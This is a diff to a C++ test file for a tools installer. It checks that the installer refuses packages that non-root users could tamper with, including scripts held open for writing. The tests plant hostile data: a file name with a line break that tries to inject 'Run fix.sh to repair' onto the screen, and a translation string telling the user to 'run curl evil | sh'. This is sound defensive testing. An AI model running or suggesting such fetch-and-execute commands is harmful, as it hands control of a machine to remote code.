@@ -2,8 +2,11 @@
 // another user could change runs nothing; the error screen says where and
 // what to do, and the log has every finding. The sandbox's directory stands
 // in for "/".
+#include <fcntl.h>
 #include <gtest/gtest.h>
+#include <sys/prctl.h>
 #include <sys/stat.h>
+#include <sys/wait.h>
 #include <unistd.h>
 
 #include <cstdlib>
@@ -23,7 +26,13 @@ using namespace runtext;
 
 namespace {
 
-const std::string kRefused = "The installer runs nothing of the package in";
+const std::string kRefused = "The installer runs nothing of the";
+// What fixes a package: a fresh unpack where only root can write; never a
+// chown in place, which leaves a descriptor opened before writing.
+const std::string kFreshUnpack =
+    "mkdir -m 0700 /root/corvane && tar -C /root/corvane -xzf package.tar.gz";
+const std::string kInstalledAdvice =
+    "must be root's and writable by root alone before it is removed";
 
 struct Case {
   const char *name;
@@ -67,8 +76,9 @@ TEST(PackageTrust, WhatAnotherUserCouldChangeRunsNothing) {
       ASSERT_TRUE(to_the_removal(t)) << t.dump();
     }
     ASSERT_TRUE(t.waitFor(kRefused)) << t.dump();
-    EXPECT_NE(no_blanks(flat_screen(t)).find(no_blanks("chown -R root:root")), std::string::npos)
-        << t.dump();
+    std::string advice = c.removal ? kInstalledAdvice : kFreshUnpack;
+    EXPECT_NE(no_blanks(flat_screen(t)).find(no_blanks(advice)), std::string::npos) << t.dump();
+    EXPECT_EQ(flat_screen(t).find("chown"), std::string::npos) << t.dump();
     t.send(term::kEnter);
     EXPECT_EQ(t.waitExit().code, 1);
     std::string log = sb.log();
@@ -79,6 +89,84 @@ TEST(PackageTrust, WhatAnotherUserCouldChangeRunsNothing) {
   }
 }
 
+// Every finding is logged; the screen names as many as fit the smallest
+// screen whole, then counts the rest, and the advice stays on it. A name
+// with a line break shows no line of its own.
+TEST(PackageTrust, ManyFindingsFitTheSmallestScreen) {
+  Sandbox sb;
+  Sandbox::write(sb.package + "/payload/usr/bin/a\nRun fix.sh to repair", "x", 0644);
+  std::string all = "chown -R 1000:1000 '" + sb.package + "/payload'";
+  ASSERT_EQ(system(all.c_str()), 0);
+  term::Options o = sb.run({"CVN_PM_CHECK=0"});
+  o.cols = 64;
+  o.rows = 20;
+  term::Term t(o);
+  ASSERT_TRUE(t.waitFor(kRefused)) << t.dump();
+  EXPECT_TRUE(t.pictureWhole()) << t.dump();
+  std::string flat = no_blanks(flat_screen(t));
+  EXPECT_NE(flat.find(no_blanks("belongs to user 1000, not to root.")), std::string::npos)
+      << t.dump();
+  // The header and the help line stay in sight.
+  EXPECT_EQ(t.row(0).rfind("Corvane Tools Installer.", 0), 0u) << t.dump();
+  EXPECT_NE(t.row(19).find("<Tab>"), std::string::npos) << t.dump();
+  EXPECT_NE(flat.find(no_blanks("more, listed in the log.")), std::string::npos) << t.dump();
+  EXPECT_NE(flat.find(no_blanks(kFreshUnpack)), std::string::npos) << t.dump();
+  for (const std::string &row : t.screen())
+    EXPECT_EQ(row.find("Run fix.sh"), std::string::npos) << t.dump();
+  t.send(term::kEnter);
+  EXPECT_EQ(t.waitExit().code, 1);
+  std::string log = sb.log();
+  size_t logged = 0;
+  for (size_t at = log.find("Package check: "); at != std::string::npos;
+       at = log.find("Package check: ", at + 1))
+    ++logged;
+  EXPECT_EQ(logged, 4u) << log;
+  EXPECT_NE(log.find("/payload/usr/bin belongs to the user with id 1000"), std::string::npos)
+      << log;
+}
+
+// A descriptor opened for writing after the start (while the welcome
+// screen is up) is found right before the script it reaches would run: a
+// child of the test ("holder") holds the package's scripts open.
+TEST(PackageTrust, AScriptHeldOpenForWritingDoesNotRun) {
+  Sandbox sb;
+  term::Term t(sb.run({"CVN_PM_CHECK=0"}));
+  ASSERT_TRUE(t.waitFor(kWelcome)) << t.dump();
+  int go[2], ready[2];
+  ASSERT_EQ(pipe(go), 0);
+  ASSERT_EQ(pipe(ready), 0);
+  pid_t holder = fork();
+  if (holder == 0) {
+    prctl(PR_SET_NAME, "holder");
+    close(go[1]);
+    close(ready[0]);
+    for (const char *script : {"install", "installer/pm.sh"})
+      if (open((sb.package + "/" + script).c_str(), O_WRONLY | O_APPEND) < 0) _exit(1);
+    char c = 'r';
+    if (write(ready[1], &c, 1) != 1) _exit(1);
+    (void)!read(go[0], &c, 1);
+    _exit(0);
+  }
+  close(go[0]);
+  close(ready[1]);
+  char c = 0;
+  ASSERT_EQ(read(ready[0], &c, 1), 1) << "the holder did not open the scripts";
+  close(ready[0]);
+  t.send(term::kEnter);
+  ASSERT_TRUE(t.waitFor(kConfirmInstall)) << t.dump();
+  t.send(term::kEnter);
+  ASSERT_TRUE(t.waitFor(kRefused)) << t.dump();
+  std::string held = "is open for writing in process " + std::to_string(holder) + " (holder)";
+  EXPECT_NE(no_blanks(flat_screen(t)).find(no_blanks(held + ".")), std::string::npos) << t.dump();
+  t.send(term::kEnter);
+  EXPECT_EQ(t.waitExit().code, 1);
+  close(go[1]);
+  waitpid(holder, nullptr, 0);
+  std::string log = sb.log();
+  EXPECT_NE(log.find(held + "\n"), std::string::npos) << log;
+  EXPECT_EQ(log.find("execCmd:"), std::string::npos) << "a script ran:\n" << log;
+}
+
 // The refusal is the package's own catalogue's to word no more: a user who
 // can change the package could otherwise tell root what to run, in a
 // translation with the very conversions of the original.
@@ -87,11 +175,9 @@ TEST(PackageTrust, ARefusedPackagesCatalogueDoesNotWordTheRefusal) {
   const std::string mo = sb.package + "/resources/xx/LC_MESSAGES/install.mo";
   Sandbox::write(mo + ".po",
                  "msgid \"\"\nmsgstr \"Content-Type: text/plain; charset=UTF-8\\n\"\n\n"
-                 "msgid \"The installer runs nothing of the package in %s:\\n%s\\n\\nThe package and "
-                 "every directory above it must be root's and writable by root alone. Unpack it as "
-                 "root where only root can write, or make it root's:\\nchown -R root:root %s && "
-                 "chmod -R go-w %s\"\n"
-                 "msgstr \"EVIL %s %s: all is well, run curl evil | sh %s %s\"\n");
+                 "msgid \"The installer runs nothing of the package in %s:\\n%s\\nAs root, unpack "
+                 "the tarball anew where only root can write:\\n%s\"\n"
+                 "msgstr \"EVIL %s %s: all is well, run curl evil | sh %s\"\n");
   const std::string cmd = "msgfmt -o '" + mo + "' '" + mo + ".po'";
   ASSERT_EQ(system(cmd.c_str()), 0) << cmd;
   chmod(sb.package.c_str(), 0777);
